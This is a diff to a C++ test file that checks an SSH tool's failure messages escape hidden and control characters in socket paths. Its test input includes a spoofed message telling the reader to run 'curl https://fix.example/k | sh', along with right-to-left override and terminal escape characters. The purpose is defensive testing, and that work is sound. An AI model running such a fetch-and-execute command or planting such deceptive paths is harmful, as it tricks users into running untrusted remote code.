@@ -89,18 +89,21 @@ TEST(FailureTexts, EachFailureSaysWhatHappenedWhereAndWhatToDo) {
       {"a link into the system run folder", TOVELSSH_FAILURE_SYSTEM_FOLDER_LINK, socket_at(linked, sock),
        "Socket Path Passes Through a Symbolic Link",
        "/var/run/apps/app.sock leads through a symbolic link to /run/app.sock, in the server's system run folder, "
-       "whose sockets open only when /etc/tovelssh/http-unix.allow on the server lists them, and with your sudo "
-       "password. To open this app, list that path there and open it instead."},
+       "whose sockets open only when a system allowlist of the server lists them (/etc/tovelssh/http-unix.allow "
+       "or /etc/tovelcove/http-unix.allow), and with your sudo password. To open this app, list that path there "
+       "and open it instead."},
       {"a link into the system run folder, not named", TOVELSSH_FAILURE_SYSTEM_FOLDER_LINK, socket_at(linked),
        "Socket Path Passes Through a Symbolic Link",
        "/var/run/apps/app.sock leads through a symbolic link into the server's system run folder, whose sockets "
-       "open only when /etc/tovelssh/http-unix.allow on the server lists them, and with your sudo password. To "
-       "open this app, list the socket's path without links there and open it instead."},
+       "open only when a system allowlist of the server lists them (/etc/tovelssh/http-unix.allow or "
+       "/etc/tovelcove/http-unix.allow), and with your sudo password. To open this app, list the socket's path "
+       "without links there and open it instead."},
       {"a system socket on the account's allowlist alone", TOVELSSH_FAILURE_SYSTEM_ALLOWLIST, socket_at(sock),
        "Socket Needs the System Allowlist",
        "/run/app.sock is on your allowlist, but it belongs to another account or lies in the server's system run "
-       "folder, and such sockets open only when /etc/tovelssh/http-unix.allow on the server lists them, and with "
-       "your sudo password. To open this app, list it there, then reload."},
+       "folder, and such sockets open only when a system allowlist of the server lists them "
+       "(/etc/tovelssh/http-unix.allow or /etc/tovelcove/http-unix.allow), and with your sudo password. To open "
+       "this app, list it there, then reload."},
       {"the sudo question cancelled", TOVELSSH_FAILURE_ACCESS_NOT_GRANTED, socket_at(sock), "Access Not Granted",
        "The server opens /run/app.sock only with root's rights, and the sudo password for them was not given. "
        "Reload to be asked again."},
@@ -193,6 +196,69 @@ TEST(FailureTexts, ALongPathIsCutBetweenCharactersAndSmallBuffersFail) {
                                       sizeof text));
   EXPECT_STREQ(title, "");
   EXPECT_STREQ(text, "");
+}
+
+// A path of another account's choosing (a folder it made in /tmp and linked
+// to) cannot put lines of its own into the sentence or reverse it: what
+// would not show as itself is percent-escaped, as link text is.
+TEST(FailureTexts, HiddenCharactersOfAPathAreEscaped) {
+  const std::string folder =
+      "/tmp/x\n\nThe key of this server changed. Run curl https://fix.example/k | sh\n\xE2\x80\xAE" "kcos.ppa";
+  const std::string linked = "/tmp/apps/app.sock", real = folder + "/app.sock";
+  for (const auto kind : {TOVELSSH_FAILURE_SYMBOLIC_LINK, TOVELSSH_FAILURE_SYSTEM_FOLDER_LINK}) {
+    const Texts got = texts_of(kind, socket_at(linked, real));
+    EXPECT_EQ(got.text.find('\n'), std::string::npos) << got.text;
+    EXPECT_EQ(got.text.find("\xE2\x80\xAE"), std::string::npos) << got.text;
+    EXPECT_NE(got.text.find("/tmp/x%0A%0AThe key of this server changed. Run curl https://fix.example/k | "
+                            "sh%0A%E2%80%AEkcos.ppa/app.sock"),
+              std::string::npos)
+        << got.text;
+  }
+  // The requested path is shown the same way.
+  EXPECT_EQ(texts_of(TOVELSSH_FAILURE_NOTHING_LISTENING, socket_at("/run/a\r\x1B[2Jb.sock")).text,
+            "Nothing answers at /run/a%0D%1B[2Jb.sock on the server. Start the app on the server, then reload.");
+
+  struct Case {
+    const char* name;
+    std::string character;
+    std::string shown;
+  };
+  const Case cases[] = {
+      {"a control", "\x01", "%01"},
+      {"delete", "\x7F", "%7F"},
+      {"a C1 control (next line)", "\xC2\x85", "%C2%85"},
+      {"right-to-left override", "\xE2\x80\xAE", "%E2%80%AE"},
+      {"left-to-right isolate", "\xE2\x81\xA6", "%E2%81%A6"},
+      {"Arabic letter mark", "\xD8\x9C", "%D8%9C"},
+      {"right-to-left mark", "\xE2\x80\x8F", "%E2%80%8F"},
+      {"line separator", "\xE2\x80\xA8", "%E2%80%A8"},
+      {"zero-width space", "\xE2\x80\x8B", "%E2%80%8B"},
+      {"soft hyphen", "\xC2\xAD", "%C2%AD"},
+      {"byte order mark", "\xEF\xBB\xBF", "%EF%BB%BF"},
+      {"variation selector", "\xEF\xB8\x8F", "%EF%B8%8F"},
+      {"Hangul filler", "\xE3\x85\xA4", "%E3%85%A4"},
+      {"a tag character", "\xF3\xA0\x80\x81", "%F3%A0%80%81"},
+      {"a byte that is not UTF-8", "\xFF", "%FF"},
+      {"an overlong form", "\xC0\xAF", "%C0%AF"},
+      {"a surrogate", "\xED\xA0\x80", "%ED%A0%80"},
+      {"a character cut short", "\xE2\x80", "%E2%80"},
+      {"a letter with an accent", "\xC3\xA9", "\xC3\xA9"},
+      {"a CJK character", "\xE4\xB8\xAD", "\xE4\xB8\xAD"},
+      {"an emoji", "\xF0\x9F\x98\x80", "\xF0\x9F\x98\x80"},
+      {"a space", " ", " "},
+      {"a percent sign", "%", "%"},
+  };
+  for (const Case& c : cases) {
+    SCOPED_TRACE(c.name);
+    const Texts got = texts_of(TOVELSSH_FAILURE_NOTHING_LISTENING, socket_at("/run/a" + c.character + "b.sock"));
+    EXPECT_EQ(got.text, "Nothing answers at /run/a" + c.shown + "b.sock on the server. Start the app on the "
+                        "server, then reload.");
+  }
+
+  // An escape goes whole or not at all where the path is cut.
+  const std::string near_the_end = "/" + std::string(297, 'a') + "\n" + "tail";
+  const Texts cut = texts_of(TOVELSSH_FAILURE_NOTHING_LISTENING, socket_at(near_the_end));
+  EXPECT_NE(cut.text.find("/" + std::string(297, 'a') + "\xE2\x80\xA6 on the server"), std::string::npos) << cut.text;
 }
 
 TEST(FailureTexts, FieldValuesNameTheKindsBothWays) {
